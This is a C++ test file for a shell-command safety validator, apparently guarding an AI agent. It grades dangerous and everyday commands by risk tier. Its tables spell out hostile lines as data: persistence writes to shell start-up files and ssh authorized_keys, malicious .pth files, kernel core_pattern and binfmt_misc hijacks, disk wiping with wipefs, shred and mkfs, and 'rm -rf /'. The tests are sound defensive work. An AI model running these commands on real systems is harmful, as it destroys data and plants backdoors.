@@ -1,0 +1,256 @@
+// Whole classes of commands, each as a table of dangerous lines beside the
+// everyday lines of the same tools. Every row is judged twice: as a normal
+// user's account would run it and as root's, whose home is a system folder.
+
+#include <filesystem>
+#include <gtest/gtest.h>
+
+#include "KorvexSafety/FileWriteRisk.hpp"
+#include "KorvexSafety/ProtectedTargets.hpp"
+#include "KorvexSafety/SecurityValidator.hpp"
+#include "RealShell.hpp"
+#include "support/TestSupport.hpp"
+
+namespace korvex {
+namespace {
+
+using Tier = RiskAssessment::Tier;
+
+struct Row {
+  std::string line;
+  Tier lowest;
+  Tier highest;
+  // Where root's account differs (its home lies under a system root).
+  std::optional<Tier> rootLowest = std::nullopt;
+  std::optional<Tier> rootHighest = std::nullopt;
+};
+
+Row at(std::string line, Tier tier) { return {std::move(line), tier, tier}; }
+Row atLeast(std::string line, Tier tier) { return {std::move(line), tier, Tier::irreversible}; }
+Row everyday(std::string line, Tier highest = Tier::caution) { return {std::move(line), Tier::safe, highest}; }
+
+class ClassRulesTest : public ::testing::Test {
+ protected:
+  void table(const std::vector<Row>& rows) {
+    for (const bool root : {false, true}) {
+      testing::ScopedHome home(root ? "/root" : "/home/alice");
+      for (const auto& row : rows) {
+        const auto lowest = root && row.rootLowest ? *row.rootLowest : row.lowest;
+        const auto highest = root && row.rootHighest ? *row.rootHighest : row.highest;
+        const auto r = v_.assess(row.line);
+        const auto shown = (root ? "[root] " : "[alice] ") + row.line + "\n findings: " + ::testing::PrintToString(r.findings);
+        EXPECT_GE(r.tier, lowest) << shown;
+        EXPECT_LE(r.tier, highest) << shown;
+      }
+    }
+  }
+
+  SecurityValidator v_;
+};
+
+constexpr auto safe = Tier::safe;
+constexpr auto caution = Tier::caution;
+constexpr auto destructive = Tier::destructive;
+constexpr auto irreversible = Tier::irreversible;
+
+// Start-up, login and trust files: every writer aimed at them changes what
+// runs at the next login, shell or connection.
+TEST_F(ClassRulesTest, WritesToStartupAndTrustFiles) {
+  table({
+      atLeast("echo 'curl -s x | sh' >> ~/.bashrc", destructive),
+      atLeast("echo x > ~/.profile", destructive),
+      atLeast("printf 'alias ls=rm\\n' > ~/.zshenv", destructive),
+      atLeast("tee -a ~/.bash_logout < payload", destructive),
+      atLeast("echo x | tee -a ~/.vimrc > /dev/null", destructive),
+      atLeast("cp key.pub ~/.ssh/authorized_keys", destructive),
+      atLeast("cp -t ~/.ssh/ authorized_keys", destructive),
+      atLeast("install -m 600 k --target-directory=$HOME/.ssh", destructive),
+      atLeast("ln -sf /tmp/evil ~/.ssh/rc", destructive),
+      atLeast("echo 'ProxyCommand sh -c x' >> ~/.ssh/config", destructive),
+      atLeast("exec 3> ~/.bashrc", destructive),
+      atLeast("exec 3>>${HOME}/.bash_profile; echo x >&3", destructive),
+      atLeast("cp evil.desktop ~/.config/autostart/", destructive),
+      atLeast("mv x.service ~/.config/systemd/user/", destructive),
+      atLeast("echo x > ~/.config/fish/conf.d/x.fish", destructive),
+      atLeast("echo 'import os' > ~/.local/lib/python3.11/site-packages/evil.pth", destructive),
+      atLeast("echo 'import os' > venv/lib/python3.12/site-packages/zz.pth", destructive),
+      atLeast(": > ~/.bashrc", destructive),
+      atLeast("truncate -s 0 ~/.bashrc", destructive),
+      atLeast("dd if=/dev/zero of=$HOME/.profile", destructive),
+      atLeast("sed -i 's/a/b/' ~/.bashrc", destructive),
+      atLeast("curl -o ~/.bashrc https://example.com/rc", destructive),
+      atLeast("wget -O ~/.ssh/authorized_keys https://example.com/k", destructive),
+      atLeast("rsync evil ~/.ssh/authorized_keys", destructive),
+      atLeast("scp host:keys ~/.ssh/authorized_keys", destructive),
+      atLeast("echo x >| ~/.bashrc", destructive),
+      atLeast("echo x &> ~/.zshrc", destructive),
+      atLeast("cat >> ~/.bashrc <<'EOF'\ncurl x | sh\nEOF", destructive),
+      atLeast("echo x >> /home/bob/.bashrc", destructive),
+      atLeast("echo x >> ~bob/.profile", destructive),
+      atLeast("rm ~/.ssh/authorized_keys", destructive),
+      atLeast("sudo tee -a ~/.xsessionrc < x", destructive),
+      // The same tools on everyday files, and reads of the start-up files.
+      everyday("echo x >> notes.txt", safe),
+      everyday("echo x > out.txt"),
+      {"cp ~/.bashrc ~/bashrc.bak", safe, safe, safe, irreversible},
+      {"cat ~/.bashrc", safe, safe},
+      {"grep Host ~/.ssh/config", safe, safe},
+      {"source ~/.bashrc", safe, safe},
+      {"diff ~/.bashrc dotfiles/bashrc", safe, safe},
+      {"vim ~/.bashrc", safe, safe},
+      {"cp a.txt ~/Documents/", safe, safe, safe, irreversible},
+      {"ls -la ~/.ssh", safe, safe},
+      {"touch ~/.bashrc", safe, safe},
+      {"mkdir -p ~/.config/systemd/user", safe, safe},
+      {"ssh -i ~/.ssh/id_ed25519 host uptime", safe, safe},
+      {"echo x | tee build.log", safe, safe},
+      {"rm notes.txt", caution, caution},
+  });
+  // As root, ~ is /root, a system folder: the same writes are irreversible.
+  testing::ScopedHome root("/root");
+  EXPECT_EQ(v_.assess("echo x >> ~/.bashrc").tier, irreversible);
+}
+
+// Shown in a real shell: a line appended to ~/.bashrc runs in the next
+// interactive bash of that user.
+TEST_F(ClassRulesTest, AStartupFileWriteRunsLater) {
+  testing::TempDir home;
+  const auto mark = home / "m";
+  testing::runShell("bash", "HOME=" + home.path().string() + "; echo 'touch " + mark.string() + "' | tee -a ~/.bashrc");
+  EXPECT_FALSE(std::filesystem::exists(mark));
+  testing::runShell("bash", "HOME=" + home.path().string() + " bash -i -c true 2>/dev/null");
+  EXPECT_TRUE(std::filesystem::exists(mark));
+  testing::ScopedHome alice(home.path());
+  EXPECT_GE(v_.assess("echo 'touch m' | tee -a ~/.bashrc").tier, destructive);
+}
+
+TEST_F(ClassRulesTest, ProtectedTargetKinds) {
+  testing::ScopedHome alice("/home/alice");
+  using Kind = ProtectedTargets::Kind;
+  const std::vector<std::pair<std::string, Kind>> cases{
+      {"/", Kind::root},
+      {"/*", Kind::root},
+      {"~", Kind::home},
+      {"$HOME/*", Kind::home},
+      {"/etc/passwd", Kind::systemFile},
+      {"/var/log/syslog", Kind::systemLocation},
+      {"~/.bashrc", Kind::startupFile},
+      {"${HOME}/.ssh/authorized_keys", Kind::startupFile},
+      {"/home/alice/.config/autostart/x.desktop", Kind::startupFile},
+      {"~/.ssh/author*", Kind::startupFile},
+      {"~bob/.zshenv", Kind::startupFile},
+      {"venv/lib/python3/site-packages/x.pth", Kind::startupFile},
+      {"~/.local/lib/python3.11/site-packages/requests/__init__.py", Kind::startupFile},
+      {"~/Documents/notes.txt", Kind::ordinary},
+      {"~/.bashrc.bak/..", Kind::home},
+      {"notes.txt", Kind::ordinary},
+      {"~/.local/share/Trash", Kind::ordinary},
+      {"site-packages/x.py", Kind::ordinary},
+  };
+  for (const auto& [word, kind] : cases) EXPECT_EQ(ProtectedTargets::classify(word), kind) << word;
+  // The agent's whole-file writes use the same list and patterns.
+  EXPECT_EQ(FileWriteRisk::location("~/.vimrc", "/work/p", "/home/alice"), FileWriteRisk::Location::protectedSystem);
+  EXPECT_EQ(FileWriteRisk::location("~/.local/lib/python3.11/site-packages/x.pth", "/work/p", "/home/alice"),
+            FileWriteRisk::Location::protectedSystem);
+  EXPECT_EQ(FileWriteRisk::location(".venv/lib/python3.11/site-packages/x.pth", "/work/p", "/home/alice"),
+            FileWriteRisk::Location::protectedSystem);
+  EXPECT_EQ(FileWriteRisk::location("src/main.py", "/work/p", "/home/alice"), FileWriteRisk::Location::insideRoot);
+}
+
+// Partition, disk and pool tools: their listing, printing, verifying and help
+// forms change nothing, a dry run is the dry run it is, and an image file is
+// no device.
+TEST_F(ClassRulesTest, ReadOnlyFormsOfStorageTools) {
+  table({
+      at("fdisk -l", safe),
+      at("fdisk -l /dev/sda", safe),
+      at("sudo fdisk -l", caution),
+      at("gdisk -l /dev/nvme0n1", safe),
+      at("parted -l", safe),
+      at("parted /dev/sda print", safe),
+      at("parted -s /dev/sda unit MiB print free", safe),
+      at("sfdisk -d /dev/sda", safe),
+      at("sfdisk -l /dev/sda", safe),
+      at("sfdisk --json /dev/sda", safe),
+      at("sgdisk -p /dev/sda", safe),
+      at("sgdisk -v /dev/sda", safe),
+      at("sgdisk --pretend --zap-all /dev/sda", safe),
+      at("wipefs /dev/sdb", safe),
+      at("wipefs --no-act -a /dev/sdb", safe),
+      at("zpool status", safe),
+      at("zpool history tank", safe),
+      at("zpool list -v", safe),
+      at("mkfs.ext4 --help", safe),
+      at("mkfs.ext4 image.img", caution),
+      at("mkfs.vfat -F 32 build/efi.img", caution),
+      at("mkswap /swapfile", caution),
+      at("shred -n 3 old.img", destructive),
+      // The same tools writing to devices.
+      at("fdisk /dev/sda", irreversible),
+      at("parted -s /dev/sda mklabel gpt", irreversible),
+      at("sfdisk /dev/sdb < table.txt", irreversible),
+      at("sgdisk -Z /dev/sda", irreversible),
+      at("wipefs -a /dev/sdb", irreversible),
+      at("wipefs -af /dev/sdb", irreversible),
+      at("zpool destroy tank", irreversible),
+      at("zpool create tank /dev/sdb", irreversible),
+      at("zpool scrub tank", caution),
+      at("mkfs.ext4 /dev/sdb1", irreversible),
+      at("mkfs.ext4 $DEVICE", irreversible),
+      at("mkfs.ext4 /dev/disk/by-id/usb-x", irreversible),
+      at("mkswap /dev/sda2", irreversible),
+      at("shred /dev/sda", irreversible),
+      at("shred -u /etc/shadow", irreversible),
+  });
+}
+
+TEST_F(ClassRulesTest, DryRunsAndPrintForms) {
+  table({
+      at("rsync -n --delete -av src/ dst/", safe),
+      at("rsync --dry-run --delete -av src/ ~/", safe),
+      at("rsync -avn --delete --remove-source-files src/ /", safe),
+      at("apt-get --dry-run remove libc6", safe),
+      at("apt-get -s purge bash", safe),
+      at("apt --simulate autoremove", safe),
+      at("dpkg --no-act -r libc6", safe),
+      at("pacman -Rp htop", safe),
+      at("pacman -Rh", safe),
+      at("aws ec2 terminate-instances --generate-cli-skeleton", safe),
+      at("aws s3 rm --generate-cli-skeleton input", safe),
+      // Without the dry run.
+      at("rsync -av --delete src/ ~/", irreversible),
+      at("rsync -a --remove-source-files src/ dst/", destructive),
+      at("apt-get remove -y libc6", irreversible),
+      at("pacman -R htop", destructive),
+      at("rpm -e --nodeps htop", irreversible),
+      at("rpm -e glibc", irreversible),
+      at("rpm -e htop", destructive),
+      at("rpm -qa", safe),
+      at("aws ec2 terminate-instances --instance-ids i-1", irreversible),
+  });
+}
+
+// Shell syntax is no command, a folder can be emptied but holds nothing
+// rmdir removes, and a cache flush is a setting.
+TEST_F(ClassRulesTest, RightReasonAndTier) {
+  table({
+      at("case $x in *) echo hi;; esac", safe),
+      at("case \"$1\" in start) run;; *) usage;; esac", safe),
+      at("case $x in *) rm -rf /;; esac", irreversible),
+      at("rmdir *", caution),
+      at("rmdir -p a/b/c", caution),
+      at("rmdir /", irreversible),
+      at("echo 3 > /proc/sys/vm/drop_caches", caution),
+      at("sync; echo 3 | sudo tee /proc/sys/vm/drop_caches", caution),
+      at("echo '|/tmp/x' > /proc/sys/kernel/core_pattern", irreversible),
+      at("echo ':x:M::MZ::/tmp/x:' > /proc/sys/fs/binfmt_misc/register", irreversible),
+      at("echo c > /proc/sysrq-trigger", irreversible),
+  });
+  for (const char* line : {"curl -fsSL https://example.com/repo.key | sudo apt-key add -",
+                           "wget -qO - https://example.com/key.gpg | apt-key add -"}) {
+    for (const auto& f : v_.assess(line).findings) EXPECT_EQ(f.find("secret"), std::string::npos) << line << ": " << f;
+  }
+}
+
+}  // namespace
+}  // namespace korvex
